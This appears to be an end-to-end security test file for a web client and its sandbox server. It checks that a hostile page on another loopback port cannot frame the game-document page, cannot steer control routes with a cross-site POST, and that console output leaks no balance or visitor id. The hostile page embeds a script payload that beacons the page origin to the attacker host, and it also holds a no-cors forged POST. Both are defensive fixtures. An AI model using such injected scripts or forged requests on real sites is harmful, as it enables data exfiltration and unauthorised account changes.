// What another site can do to the client and its stand-in from a page of its own on another loopback
// port: frame the game-document page and hand it a document, or steer the stand-in's control routes;
// and what a member session of the production build writes to its console.
import http from 'node:http'
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import type { ConsoleMessage } from 'playwright-core'
import { closeBrowser, getBrowser } from '../../support/browser.ts'
import { go, openAsMember } from '../../support/app.ts'
import { E2E_PORT_BASE, WEB_URL, patchMember, reset, waitForRequest } from '../../support/sandbox.ts'
import { storeState } from './helpers.ts'

const GAME_DOCUMENT = `http://127.0.0.1:${E2E_PORT_BASE + 11}/static/game-document.html`
// Within this run's block of ports, above the stand-in's twelve.
const HOSTILE_PORT = E2E_PORT_BASE + 12
const HOSTILE = `http://127.0.0.1:${HOSTILE_PORT}`

/** Addresses the hostile site's own server was asked for: a document that ran would call home. */
const calledHome: string[] = []

const hostilePage = `<!doctype html><html><body>
<iframe id="game" src="${GAME_DOCUMENT}"></iframe>
<script>
  document.getElementById('game').addEventListener('load', function () {
    var doc = '<p>Sign in again</p><script>new Image().src = "${HOSTILE}/ran?origin=" + encodeURIComponent(origin)<\\/script>'
    this.contentWindow.postMessage({ gameDocument: doc }, '*')
    window.posted = true
  })
  window.steer = function () {
    return fetch('${WEB_URL}/__sandbox/member', {
      method: 'POST', mode: 'no-cors', headers: { 'content-type': 'text/plain' }, body: JSON.stringify({ realName: 'Steered' }),
    }).then(function () { return 'sent' }, function (e) { return 'refused: ' + e.message })
  }
</script></body></html>`

let server: http.Server
beforeAll(async () => {
  server = http.createServer((req, res) => {
    if (req.url?.startsWith('/ran')) calledHome.push(req.url)
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(hostilePage)
  })
  await new Promise<void>((resolve) => server.listen(HOSTILE_PORT, '127.0.0.1', resolve))
})
afterAll(async () => {
  await new Promise((resolve) => server.close(resolve))
  await closeBrowser()
})
beforeEach(async () => {
  calledHome.length = 0
  await reset()
})

async function hostileVisit() {
  const context = await (await getBrowser()).newContext()
  const page = await context.newPage()
  const said: string[] = []
  page.on('console', (m: ConsoleMessage) => void said.push(m.text()))
  await page.goto(HOSTILE)
  return { context, page, said }
}

describe('a page of another site', () => {
  it('cannot have the game-document page run its document: the frame is refused by its policy', async () => {
    const { context, page, said } = await hostileVisit()
    try {
      await page.waitForFunction(() => (window as unknown as { posted?: boolean }).posted === true)
      // Until the browser has refused the frame, or the document has run and called home.
      await expect.poll(() => /frame-ancestors/.test(said.join('\n')) || calledHome.length > 0).toBe(true)
      expect(calledHome).toEqual([])
      expect(said.join('\n')).toMatch(/frame-ancestors/)
      const frame = page.frames().find((f) => f !== page.mainFrame())
      expect(frame?.url()).not.toBe(GAME_DOCUMENT)
      expect(await page.getByText('Sign in again').count()).toBe(0)
      // The policy names the client's origins, the ones the build wrote into the page, and no other.
      const res = await fetch(GAME_DOCUMENT)
      expect(res.headers.get('content-security-policy')).toMatch(new RegExp(`^frame-ancestors .*http://127\\.0\\.0\\.1:${E2E_PORT_BASE}( |$)`))
      expect(await res.text()).toContain(`"http://127.0.0.1:${E2E_PORT_BASE}"`)
    } finally {
      await context.close()
    }
  })

  it("cannot steer the stand-in's control routes", async () => {
    const { context, page } = await hostileVisit()
    try {
      // A text/plain POST goes out without a preflight; the stand-in must refuse it itself.
      expect(await page.evaluate(() => (window as unknown as { steer(): Promise<string> }).steer())).toBe('sent')
      const member = await patchMember({})
      expect(member.realName).not.toBe('Steered')
    } finally {
      await context.close()
    }
    const asked = (init: RequestInit) => fetch(`${WEB_URL}/__sandbox/member`, { method: 'POST', body: '{"realName":"Steered"}', ...init })
    expect((await asked({ headers: { 'content-type': 'text/plain' } })).status).toBe(403)
    expect((await asked({ headers: { 'content-type': 'application/json', origin: HOSTILE } })).status).toBe(403)
    expect((await asked({ headers: { 'content-type': 'application/x-www-form-urlencoded' } })).status).toBe(403)
    expect((await fetch(`${WEB_URL}/__sandbox/log`, { headers: { origin: HOSTILE } })).status).toBe(403)
    // the client's own origin and callers without one (these tests) still may
    expect((await asked({ headers: { 'content-type': 'application/json', origin: WEB_URL }, body: '{}' })).status).toBe(200)
    expect((await patchMember({})).realName).not.toBe('Steered')
  })
})

describe('the console of a member session in the production build', () => {
  it('holds no balance, visitor id or push payload', async () => {
    const client = await openAsMember({ android: {} })
    const { page } = client
    const lines: string[] = []
    page.on('console', (m: ConsoleMessage) => void lines.push(`${m.type()}: ${m.text()}`))
    await page.reload()
    await go(page, '/promo')
    await go(page, '/account')
    await go(page, '/home')
    // the balance was read on the way (the guard reads it on every navigation after the first)
    await waitForRequest({ path: '/session/balance' })
    // A first visit's fingerprint is taken once the first screen has been seen, so it may come later.
    await expect.poll(() => page.evaluate(() => localStorage.getItem('VISITOR_ID'))).toBeTruthy()
    const visitorId = await page.evaluate(() => localStorage.getItem('VISITOR_ID'))
    const dialog = page.locator('[data-test=assistance-popup]')
    await client.shell.openNotification({ title: 'Bonus ready', body: 'Your cash gift is waiting.', data: { voucher: 'PUSH-7731' } })
    await dialog.getByText('Your cash gift is waiting.').waitFor()
    await dialog.getByText('Your cash gift is waiting.').click()
    await dialog.getByRole('button', { name: 'Close' }).click()

    const { balance } = await storeState<{ balance: number }>(page, 'userStore')
    expect(balance).toBe(2500.5)
    const said = lines.join('\n')
    for (const secret of [visitorId!, String(balance), 'PUSH-7731', 'Your cash gift is waiting.', 'CLICK PUSH', 'clicked dialog', 'balance']) {
      expect(said).not.toContain(secret)
    }
  })
})
